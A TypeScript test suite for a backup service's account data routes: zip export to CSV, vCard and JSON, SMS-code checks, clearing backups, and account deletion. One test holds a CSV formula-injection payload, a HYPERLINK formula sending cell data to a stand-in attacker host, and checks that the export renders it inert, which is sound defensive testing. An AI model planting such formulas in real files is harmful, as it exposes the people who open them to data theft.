import assert from 'node:assert/strict';
import { beforeEach, describe, it } from 'node:test';
import { parse } from 'csv-parse/sync';
import { CLEAR_SLICE_ROWS } from '../src/routes/backupRoute.ts';
import { PAGE_ROWS } from '../src/store/pages.ts';
import { databaseTargets } from './support/databases.ts';
import { form, numbersUnder, suiteFor } from './support/harness.ts';
import { csvEntry, readZip } from './support/zip.ts';

const HOUR = 3_600_000;
const MINUTE = 60_000;

/**
 * Holds a comma, double quotes, a CRLF and a lone LF, so it survives the CSV round trip only if
 * the field is quoted and its quotes are escaped.
 */
const TRICKY_MESSAGE = '他说："好的, 明天见"\r\n第二行,还有"引号"\n第三行';

/**
 * The outer number loses its spaces while the one inside `content` keeps them. The two forms let
 * the export test tell which of them the vCard is made from.
 */
const contactOf = (name: string, number: string) => {
  const record = { id: name, name, displayName: name, phoneNumbers: [{ number, label: 'mobile' }] };
  return { mobile: number.replace(/\s/g, ''), name, content: JSON.stringify(record) };
};

interface Holdings {
  contacts: ReturnType<typeof contactOf>[];
  calls: Record<string, unknown>[];
  messages: Record<string, unknown>[];
  memo: string;
}

const holdingsOf = (tag: string): Holdings => ({
  contacts: [contactOf(`${tag}张伟`, '138 0013 8000'), contactOf(`${tag}李娜`, '139 1234 5678')],
  calls: [
    {
      mobile: 13800138000,
      time: '2026-03-01 09:15:32',
      duration: 125,
      number: '+8613800138000',
      type: 2,
    },
    { time: '2026-03-02 10:00:00', mobile: null, duration: 0 },
  ],
  messages: [
    {
      time: '2026-03-03 18:40:02',
      mobile: 13912345678,
      content: `${tag}${TRICKY_MESSAGE}`,
      number: '13912345678',
      type: 1,
      read: 0,
    },
    { time: '2026-03-04 08:00:00', mobile: 10086, content: `${tag}余额不足` },
  ],
  memo: `${tag}买牛奶, "全脂"\n两盒`,
});

/**
 * Ties each route to the form field its upload expects and to the matching part of Holdings, so a
 * test can loop over the kinds. Memos are not among them, as they are stored one at a time as
 * plain content.
 */
const kinds = [
  { path: '/addressList', field: 'mobile_info', holds: (h: Holdings) => h.contacts },
  { path: '/callRecord', field: 'call_info', holds: (h: Holdings) => h.calls },
  { path: '/messageRecord', field: 'message_info', holds: (h: Holdings) => h.messages },
] as const;

/**
 * Tables queried by `user_id` after a deletion, each of which must then hold no row for the
 * removed user. Tables keyed by mobile number or by counter key are checked separately.
 */
const USER_TABLES = ['contacts', 'calls', 'messages', 'memos', 'sessions'] as const;

for (const target of databaseTargets()) {
  describe(`account data on ${target.name}`, () => {
    const suite = suiteFor(target);
    const newMobile = numbersUnder('136');

    beforeEach(() => {
      // Per-address limits would otherwise carry over between tests.
      suite.clock.advance(2 * HOUR);
    });

    /** A signed-in user holding every kind of record. */
    async function userWithData(tag: string) {
      const mobile = newMobile();
      const token = await suite.server.signIn(mobile);
      const holdings = holdingsOf(tag);
      for (const kind of kinds) {
        const text = JSON.stringify(kind.holds(holdings));
        const answer = await suite.server.post(`${kind.path}/store`, form({ [kind.field]: text }), {
          token,
        });
        assert.equal(answer.envelope.code, 200, answer.envelope.msg);
      }
      const memo = await suite.server.post('/memo/store', { content: holdings.memo }, { token });
      assert.equal(memo.envelope.code, 200);
      return { mobile, token, holdings };
    }

    const counts = async (token: string) => {
      const result: Record<string, number> = {};
      for (const kind of kinds) {
        const answer = await suite.server.get(`${kind.path}/index`, { token });
        assert.equal(answer.envelope.code, 200, answer.envelope.msg);
        result[kind.path] = (answer.envelope.data as unknown[]).length;
      }
      return result;
    };

    const exportOf = (token: string, captcha: string) =>
      suite.server.inject('POST', '/account/export', { captcha }, { token });

    /** Clearing wants a fresh code sent to the account's number, as export does. */
    const clearOf = async (path: string, own: { mobile: string; token: string }) => {
      suite.clock.advance(MINUTE);
      const captcha = await suite.server.sendCode(own.mobile);
      return suite.server.post(`${path}/clear`, { captcha }, { token: own.token });
    };

    describe('/account/export', () => {
      it('hands over every record of the account, and only those, as a zip', async () => {
        // 16:30 UTC on 30 June is already 1 July in China.
        suite.clock.time = Math.max(suite.clock.time, Date.UTC(2026, 5, 30, 16, 30));
        const other = await userWithData('别人');
        const own = await userWithData('');
        const memoTime = suite.clock.time;
        const captcha = await suite.server.sendCode(own.mobile);
        const answer = await exportOf(own.token, captcha);

        assert.equal(answer.statusCode, 200);
        assert.equal(answer.headers['content-type'], 'application/zip');
        assert.equal(answer.headers['cache-control'], 'no-store');
        const day = new Date(suite.clock.time + 8 * HOUR).toISOString().slice(0, 10);
        assert.equal(
          answer.headers['content-disposition'],
          `attachment; filename="marnowel-${own.mobile}-${day.replaceAll('-', '')}.zip"`,
        );

        const entries = await readZip(answer.rawPayload);
        assert.deepEqual([...entries.keys()].sort(), [
          'account.json',
          'calls.csv',
          'contacts.json',
          'contacts.vcf',
          'memos.csv',
          'messages.csv',
        ]);
        const vcf = entries.get('contacts.vcf')?.toString('utf8') ?? '';
        assert.deepEqual(
          vcf.match(/^FN:.*$/gm)?.map((line) => line.trim()),
          ['FN:张伟', 'FN:李娜'],
        );
        assert.equal((vcf.match(/^BEGIN:VCARD\r$/gm) ?? []).length, 2);
        assert.match(vcf, /^TEL;TYPE=CELL:138 0013 8000\r$/m);
        assert.deepEqual(
          JSON.parse(entries.get('contacts.json')?.toString('utf8') ?? ''),
          own.holdings.contacts.map((contact) => JSON.parse(contact.content) as unknown),
        );

        const rows = (name: string) => parse(csvEntry(entries, name)) as string[][];
        assert.deepEqual(rows('calls.csv'), [
          ['time', 'mobile', 'duration', 'number', 'type'],
          ['2026-03-01 09:15:32', '13800138000', '125', '+8613800138000', '2'],
          ['2026-03-02 10:00:00', '', '0', '', ''],
        ]);
        assert.deepEqual(rows('messages.csv'), [
          ['time', 'mobile', 'content', 'number', 'type', 'read'],
          ['2026-03-03 18:40:02', '13912345678', TRICKY_MESSAGE, '13912345678', '1', '0'],
          ['2026-03-04 08:00:00', '10086', '余额不足', '', '', ''],
        ]);
        const memoDay = new Date(Math.floor(memoTime / 1000) * 1000 + 8 * HOUR).toISOString();
        assert.deepEqual(rows('memos.csv'), [
          ['time', 'content'],
          [`${memoDay.slice(0, 10)} ${memoDay.slice(11, 19)}`, own.holdings.memo],
        ]);
        assert.ok(csvEntry(entries, 'calls.csv').endsWith('\r\n'));

        const account = JSON.parse(entries.get('account.json')?.toString('utf8') ?? '');
        assert.equal(account.mobile, own.mobile);
        assert.equal(account.name, '');
        assert.match(account.created_at, /^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d\+08:00$/);

        for (const [name, content] of entries) {
          assert.equal(content.toString('utf8').includes('别人'), false, `${name} leaks`);
        }
        assert.equal((await counts(other.token))['/messageRecord'], 2);
      });

      it('reads records past one page in order, none twice', async () => {
        const mobile = newMobile();
        const token = await suite.server.signIn(mobile);
        const many = Array.from({ length: 2 * PAGE_ROWS + 1 }, (_, index) => ({
          time: '2026-03-05 12:00:00',
          mobile: 10000 + index,
          content: `第${index}条`,
        }));
        await suite.server.post(
          '/messageRecord/store',
          { message_info: JSON.stringify(many) },
          {
            token,
          },
        );
        const entries = await readZip(
          (await exportOf(token, await suite.server.sendCode(mobile))).rawPayload,
        );
        const rows = parse(csvEntry(entries, 'messages.csv')) as string[][];
        assert.deepEqual(
          rows.slice(1).map((row) => row[2]),
          many.map((message) => message.content),
        );
      });

      if (target.name === 'sqlite') {
        it('reads each page through the (user_id, id) index, never sorting all rows again', async () => {
          const { default: BetterSqlite3 } = await import('better-sqlite3');
          const file = suite.store.config.kind === 'sqlite' ? suite.store.config.file : '';
          const raw = new BetterSqlite3(file, { readonly: true });
          try {
            for (const table of ['contacts', 'calls', 'messages', 'memos']) {
              const plan = raw
                .prepare(
                  `explain query plan select id from ${table} where user_id = 1 and id > 0 order by id limit 1000`,
                )
                .all() as { detail: string }[];
              const details = plan.map((step) => step.detail).join('; ');
              assert.match(details, new RegExp(`INDEX ${table}_user_id`), table);
              assert.doesNotMatch(details, /TEMP B-TREE/, table);
            }
          } finally {
            raw.close();
          }
        });
      }

      it('writes texts a spreadsheet would run as formulas inert, and contacts as JSON', async () => {
        const mobile = newMobile();
        const token = await suite.server.signIn(mobile);
        const formula = '=HYPERLINK("http://evil.example/?x="&A1,"click")';
        const uploads = [
          {
            path: '/addressList/store',
            field: 'mobile_info',
            records: [
              contactOf('张伟', '+86 138 0013 8000'),
              { mobile: '13912345678', name: '李娜', content: '不是JSON' },
            ],
          },
          {
            path: '/messageRecord/store',
            field: 'message_info',
            records: [{ time: '-1', mobile: 10086, content: formula, number: '@10086', type: 1 }],
          },
        ];
        for (const { path, field, records } of uploads) {
          const stored = await suite.server.post(
            path,
            { [field]: JSON.stringify(records) },
            { token },
          );
          assert.equal(stored.envelope.code, 200, stored.envelope.msg);
        }
        const memo = await suite.server.post('/memo/store', { content: '@所有人 开会' }, { token });
        assert.equal(memo.envelope.code, 200);

        const entries = await readZip(
          (await exportOf(token, await suite.server.sendCode(mobile))).rawPayload,
        );
        const rows = (name: string) => parse(csvEntry(entries, name)) as string[][];
        assert.deepEqual(rows('messages.csv')[1], [
          "'-1",
          '10086',
          `'${formula}`,
          "'@10086",
          '1',
          '',
        ]);
        assert.equal(rows('memos.csv')[1]?.[1], "'@所有人 开会");
        assert.deepEqual(JSON.parse(entries.get('contacts.json')?.toString('utf8') ?? ''), [
          JSON.parse(contactOf('张伟', '+86 138 0013 8000').content),
          '不是JSON',
        ]);
      });

      it('exports an empty account as files with headers only', async () => {
        const mobile = newMobile();
        const token = await suite.server.signIn(mobile);
        const entries = await readZip(
          (await exportOf(token, await suite.server.sendCode(mobile))).rawPayload,
        );
        assert.equal(entries.get('contacts.vcf')?.length, 0);
        assert.deepEqual(JSON.parse(entries.get('contacts.json')?.toString('utf8') ?? ''), []);
        assert.equal(csvEntry(entries, 'messages.csv'), 'time,mobile,content,number,type,read\r\n');
        assert.equal(csvEntry(entries, 'calls.csv'), 'time,mobile,duration,number,type\r\n');
      });
    });

    describe('codes for export and deletion', () => {
      const endpoints = [
        { path: '/account/export' },
        { path: '/account/delete' },
        ...kinds.map((kind) => ({ path: `${kind.path}/clear` })),
      ] as const;

      for (const { path } of endpoints) {
        it(`${path} refuses without a session`, async () => {
          const answer = await suite.server.post(path, { captcha: '123456' });
          assert.equal(answer.status, 401);
          assert.equal(answer.envelope.code, 401);
        });

        it(`${path} refuses every code a sign-in would refuse, and answers no file`, async () => {
          const own = await userWithData('');
          const stranger = newMobile();
          const cases: [string, () => Promise<string | undefined>, string][] = [
            ['no code', async () => undefined, '请输入验证码'],
            ['five digits', async () => '12345', '验证码为6位数字'],
            ['no code was sent', async () => '123456', '请先获取验证码'],
            [
              "another number's code",
              async () => {
                await suite.server.sendCode(stranger);
                return suite.server.lastCode(stranger);
              },
              '请先获取验证码',
            ],
            [
              'a wrong code',
              async () => {
                const right = await suite.server.sendCode(own.mobile);
                return right === '000000' ? '000001' : '000000';
              },
              '验证码错误',
            ],
            [
              'an expired code',
              async () => {
                suite.clock.advance(MINUTE);
                const code = await suite.server.sendCode(own.mobile);
                suite.clock.advance(6 * MINUTE);
                return code;
              },
              '验证码已过期，请重新获取',
            ],
          ];
          for (const [label, codeOf, msg] of cases) {
            const captcha = await codeOf();
            const answer = await suite.server.post(path, captcha === undefined ? {} : { captcha }, {
              token: own.token,
            });
            assert.equal(answer.headers['content-type'], 'application/json; charset=utf-8', label);
            assert.equal(answer.envelope.code, 400, label);
            assert.equal(answer.envelope.msg, msg, label);
          }
          assert.deepEqual(await counts(own.token), {
            '/addressList': 2,
            '/callRecord': 2,
            '/messageRecord': 2,
          });
        });

        it(`${path} uses the code up and counts wrong ones as sign-in tries`, async () => {
          const mobile = newMobile();
          const token = await suite.server.signIn(mobile);
          const code = await suite.server.sendCode(mobile);
          const wrong = code === '000000' ? '000001' : '000000';
          for (let tries = 0; tries < 5; tries += 1) {
            await suite.server.post(path, { captcha: wrong }, { token });
          }
          const signIn = await suite.server.post('/login/captchaLogin', { mobile, captcha: code });
          assert.equal(signIn.envelope.msg, '验证码错误次数过多，请重新获取');

          suite.clock.advance(MINUTE);
          const fresh = await suite.server.sendCode(mobile);
          const used = await suite.server.post('/login/captchaLogin', { mobile, captcha: fresh });
          assert.equal(used.envelope.code, 200);
          const answer = await suite.server.post(path, { captcha: fresh }, { token });
          assert.equal(answer.envelope.msg, '验证码已使用，请重新获取');
        });
      }

      it('takes a code once: a second export with it is refused', async () => {
        const mobile = newMobile();
        const token = await suite.server.signIn(mobile);
        const code = await suite.server.sendCode(mobile);
        assert.equal((await exportOf(token, code)).statusCode, 200);
        const again = await suite.server.post('/account/export', { captcha: code }, { token });
        assert.equal(again.envelope.code, 400);
      });
    });

    describe('clearing one kind of backup', () => {
      it('clears a backup bigger than one slice completely', async () => {
        const mobile = newMobile();
        const token = await suite.server.signIn(mobile);
        const many = Array.from({ length: 2 * CLEAR_SLICE_ROWS + 1 }, (_, index) => ({
          time: '2026-03-05 12:00:00',
          mobile: 20000 + index,
          content: `第${index}条`,
        }));
        const stored = await suite.server.post(
          '/messageRecord/store',
          { message_info: JSON.stringify(many) },
          { token },
        );
        assert.equal(stored.envelope.code, 200, stored.envelope.msg);
        const answer = await clearOf('/messageRecord', { mobile, token });
        assert.deepEqual(answer.envelope.data, { deleted: many.length });
        assert.equal((await counts(token))['/messageRecord'], 0);
      });

      for (const kind of kinds) {
        it(`${kind.path}/clear empties that kind of this user only`, async () => {
          const own = await userWithData('');
          const other = await userWithData('别人');
          const answer = await clearOf(kind.path, own);
          assert.equal(answer.envelope.code, 200);
          assert.deepEqual(answer.envelope.data, { deleted: 2 });
          const expected = { '/addressList': 2, '/callRecord': 2, '/messageRecord': 2 };
          assert.deepEqual(await counts(own.token), { ...expected, [kind.path]: 0 });
          assert.deepEqual(await counts(other.token), expected);
          const memos = await suite.server.get('/memo/index', { token: own.token });
          assert.equal((memos.envelope.data as unknown[]).length, 1);
          const repeat = await clearOf(kind.path, own);
          assert.deepEqual(repeat.envelope.data, { deleted: 0 });
        });

        it(`${kind.path}/clear refuses without a session`, async () => {
          const answer = await suite.server.post(`${kind.path}/clear`);
          assert.equal(answer.status, 401);
          assert.equal(answer.envelope.code, 401);
        });
      }
    });

    describe('/account/delete', () => {
      const db = () => suite.server.database.db;

      it('removes the account and everything that names it, and only that', async () => {
        const other = await userWithData('别人');
        const own = await userWithData('');
        const secondToken = await suite.server.signIn(own.mobile);
        const user = await db()
          .selectFrom('users')
          .select('id')
          .where('mobile', '=', own.mobile)
          .executeTakeFirstOrThrow();
        // Leave a counter that names the id and one that names the number.
        await suite.server.post(
          '/login/changePassword',
          { old_pwd: 'abc12345', new_pwd: 'abc12346', confirm_pwd: 'abc12346' },
          { token: own.token },
        );
        await suite.server.post(
          '/login/encryptedReset',
          form({
            name: '某人',
            mobile: own.mobile,
            idcard_no: '',
            pwd: 'abc12345',
            confirm_pwd: 'abc12345',
            answer: '答案',
            encrypted_id: '1',
            // No code was sent yet: the try is counted, and refused at the code.
            captcha: '000000',
          }),
        );
        const accountKeys = [`password-check:${user.id}`, `reset:${own.mobile}`];
        const keysHeld = async () =>
          (
            await db()
              .selectFrom('rate_counters')
              .select('key')
              .where('key', 'in', accountKeys)
              .execute()
          ).length;
        assert.equal(await keysHeld(), 1, 'the reset counter');

        const captcha = await suite.server.sendCode(own.mobile);
        const codeIds = (
          await db().selectFrom('sms_codes').select('id').where('mobile', '=', own.mobile).execute()
        ).map((code) => code.id);
        const guessCounters = async () =>
          (
            await db()
              .selectFrom('rate_counters')
              .select('key')
              .where((eb) => eb.or(codeIds.map((id) => eb('key', 'like', `code-try:${id}:%`))))
              .execute()
          ).length;
        const wrong = captcha === '000000' ? '000001' : '000000';
        await suite.server.post('/login/captchaLogin', { mobile: own.mobile, captcha: wrong });
        assert.ok((await guessCounters()) > 0, 'the wrong guess is counted');
        const answer = await suite.server.post(
          '/account/delete',
          { captcha },
          { token: own.token },
        );
        assert.equal(answer.envelope.code, 200);
        assert.equal(answer.envelope.msg, '账号已注销');

        for (const token of [own.token, secondToken]) {
          const refused = await suite.server.get('/memo/index', { token });
          assert.equal(refused.status, 401);
        }
        for (const table of USER_TABLES) {
          const rows = await db()
            .selectFrom(table)
            .select((eb) => eb.fn.countAll<number>().as('n'))
            .where('user_id', '=', user.id)
            .executeTakeFirstOrThrow();
          assert.equal(Number(rows.n), 0, table);
        }
        const userRows = await db()
          .selectFrom('users')
          .selectAll()
          .where('mobile', '=', own.mobile)
          .execute();
        assert.deepEqual(userRows, []);
        const codes = await db()
          .selectFrom('sms_codes')
          .selectAll()
          .where('mobile', '=', own.mobile)
          .execute();
        assert.deepEqual(codes, []);
        assert.equal(await keysHeld(), 0);
        assert.equal(await guessCounters(), 0);

        assert.deepEqual(await counts(other.token), {
          '/addressList': 2,
          '/callRecord': 2,
          '/messageRecord': 2,
        });
        const otherMemos = await suite.server.get('/memo/index', { token: other.token });
        assert.equal((otherMemos.envelope.data as unknown[]).length, 1);

        suite.clock.advance(MINUTE);
        const again = await suite.server.signIn(own.mobile);
        assert.deepEqual(await counts(again), {
          '/addressList': 0,
          '/callRecord': 0,
          '/messageRecord': 0,
        });
        const reborn = await db()
          .selectFrom('users')
          .selectAll()
          .where('mobile', '=', own.mobile)
          .executeTakeFirstOrThrow();
        assert.notEqual(reborn.id, user.id);
        assert.equal(reborn.password_hash, null);
      });
    });
  });
}
